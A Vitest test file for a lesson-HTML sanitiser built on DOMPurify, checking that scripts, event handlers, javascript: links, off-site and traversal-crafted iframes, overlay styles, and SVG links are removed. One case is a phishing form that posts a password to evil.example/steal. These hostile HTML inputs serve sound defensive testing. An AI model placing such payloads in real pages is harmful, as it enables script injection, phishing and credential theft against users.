// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeLessonHtml } from './sanitizeLessonHtml';

// The sanitiser binds DOMPurify to window and keeps one instance for the module, so these cases
// need the jsdom environment and all run through the same hooks. State left behind by one call
// would show up in a later case.
describe('sanitizeLessonHtml', () => {
  // Rows hold a name, the input and the exact output. Permissions are split on ";" and filtered in
  // their written order, so "camera; microphone; geolocation; fullscreen; autoplay" becomes
  // "fullscreen; autoplay", while "camera *;microphone" keeps nothing and loses the whole
  // attribute.
  it.each([
    ['drops scripts and event handlers', '<p onclick="x()">a</p><script>alert(1)</script><img src="x.png" onerror="alert(1)">', '<p>a</p><img src="x.png">'],
    ['drops javascript: links', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['keeps web, mail and path links', '<a href="https://a.pl">a</a><a href="mailto:a@b.pl">m</a><a href="o/t/files/1.pdf">p</a>', '<a href="https://a.pl">a</a><a href="mailto:a@b.pl">m</a><a href="o/t/files/1.pdf">p</a>'],
    ['keeps inline data images', '<img src="data:image/png;base64,AAAA">', '<img src="data:image/png;base64,AAAA">'],
    [
      'keeps a file link with its marker and opens it without opener',
      '<a href="o/t/files/1.pdf" target="_blank" data-file="true">plan.pdf</a>',
      '<a href="o/t/files/1.pdf" target="_blank" data-file="true" rel="noopener noreferrer">plan.pdf</a>',
    ],
    [
      'keeps the editor’s YouTube player',
      '<div data-youtube-video=""><iframe src="https://www.youtube.com/embed/abc" width="640" height="360" allowfullscreen="true"></iframe></div>',
      '<div data-youtube-video=""><iframe src="https://www.youtube.com/embed/abc" width="640" height="360" allowfullscreen="true"></iframe></div>',
    ],
    ['drops a frame from anywhere else', '<p>a</p><iframe src="https://evil.example/x"></iframe>', '<p>a</p>'],
    [
      'keeps a player’s harmless permissions and drops its device ones',
      '<iframe src="https://player.vimeo.com/video/123" allow="camera; microphone; geolocation; fullscreen; autoplay"></iframe><iframe src="https://www.youtube.com/embed/abc" allow="camera *;microphone"></iframe>',
      '<iframe src="https://player.vimeo.com/video/123" allow="fullscreen; autoplay"></iframe><iframe src="https://www.youtube.com/embed/abc"></iframe>',
    ],
    [
      'keeps the editor’s alignment, highlight and formatting',
      '<h2 style="text-align: center">T</h2><p style="text-align:RIGHT;">a <mark>b</mark> <strong>c</strong> <em>d</em> <u>e</u> <s>f</s></p><ol start="3"><li><p>x</p></li></ol><pre><code class="language-js">1</code></pre><blockquote><p>q</p></blockquote><hr>',
      '<h2 style="text-align: center">T</h2><p style="text-align: right">a <mark>b</mark> <strong>c</strong> <em>d</em> <u>e</u> <s>f</s></p><ol start="3"><li><p>x</p></li></ol><pre><code class="language-js">1</code></pre><blockquote><p>q</p></blockquote><hr>',
    ],
  ])('%s', (_n, html, expected) => {
    // Compared as strings, so attribute order and spacing count: rel comes last because a hook
    // adds it after the other attributes are done, and "text-align:RIGHT;" comes back rebuilt as
    // "text-align: right".
    expect(sanitizeLessonHtml(html)).toBe(expected);
  });

  // A frame stays on the player's embed path itself, whatever the address resolves to.
  it.each([
    ['a climb out of the embed path', 'https://www.youtube.com/embed/../../redirect?q=https://evil.example'],
    ['an encoded climb', 'https://www.youtube.com/embed/%2e%2e/%2e%2e/redirect?q=https://evil.example'],
    ['a backslash climb', 'https://www.youtube.com/embed/..\\redirect'],
    ['another path of the player’s site', 'https://www.youtube.com/redirect?q=https://evil.example'],
    ['a path below the video', 'https://www.youtube.com/embed/abc/more'],
    ['a look-alike host', 'https://www.youtube.com.evil.example/embed/abc'],
    ['credentials before the host', 'https://www.youtube.com@evil.example/embed/abc'],
    ['plain http', 'http://www.youtube.com/embed/abc'],
    ['an address relative to the app', '/embed/abc'],
  ])('drops a frame with %s', (_n, src) => {
    // The rows fail at different checks. "..", "%2e" and a backslash are refused in the raw text,
    // before URL parsing could resolve them. "/embed/abc/more" fails the pattern anchored at both
    // ends, the look-alike fails host equality, and text before "@" parses as a user name.
    // "/embed/abc" throws because no base is given. The paragraph that stays shows that only the
    // frame is removed.
    expect(sanitizeLessonHtml(`<p>a</p><iframe src="${src}"></iframe>`)).toBe('<p>a</p>');
  });

  // Only the pathname is matched against the player pattern, so "?start=30" does not get in the
  // way and comes back as part of the resolved address.
  it('keeps a player address with its start time', () => {
    expect(sanitizeLessonHtml('<iframe src="https://www.youtube-nocookie.com/embed/abc?start=30"></iframe>')).toBe(
      '<iframe src="https://www.youtube-nocookie.com/embed/abc?start=30"></iframe>',
    );
  });

  // A lesson author must not be able to cover the app or collect what a learner types.
  it.each([
    ['a style element', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['a positioning style', '<p style="position:fixed;inset:0;z-index:9999;background:white">a</p>', '<p>a</p>'],
    ['an alignment with more styling after it', '<p style="text-align: center; position: fixed">a</p>', '<p>a</p>'],
    ['an alignment on an element the editor does not align', '<div style="text-align: center">a</div>', '<div>a</div>'],
    ['a highlight colour', '<mark style="background-color: red">a</mark>', '<mark>a</mark>'],
    ['the app’s own classes', '<p class="fixed inset-0 z-50 bg-white">a</p><code class="fixed">b</code>', '<p>a</p><code>b</code>'],
    ['an off-site form with its inputs (its text stays as text)', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Zaloguj</button></form>', 'Zaloguj'],
    ['a text area and a select', '<textarea>a</textarea><select><option>b</option></select>', 'ab'],
    ['an svg with a link', '<svg><a href="https://evil.example"><text>x</text></a></svg>', ''],
    ['free data attributes and ids', '<p id="root" data-x="1">a</p>', '<p>a</p>'],
    ['a link target other than a new tab', '<a href="https://a.pl" target="top">a</a>', '<a href="https://a.pl">a</a>'],
  ])('drops %s', (_n, html, expected) => {
    // A tag off the list usually loses only its wrapper, which is why "Zaloguj" and "ab" remain;
    // style and svg go together with their content. The alignment pattern must match the whole
    // style value, so "text-align: center; position: fixed" is dropped entirely and not trimmed to
    // its first half. With the target "top" removed, no rel is added either, since that hook looks
    // for "_blank".
    expect(sanitizeLessonHtml(html)).toBe(expected);
  });
});
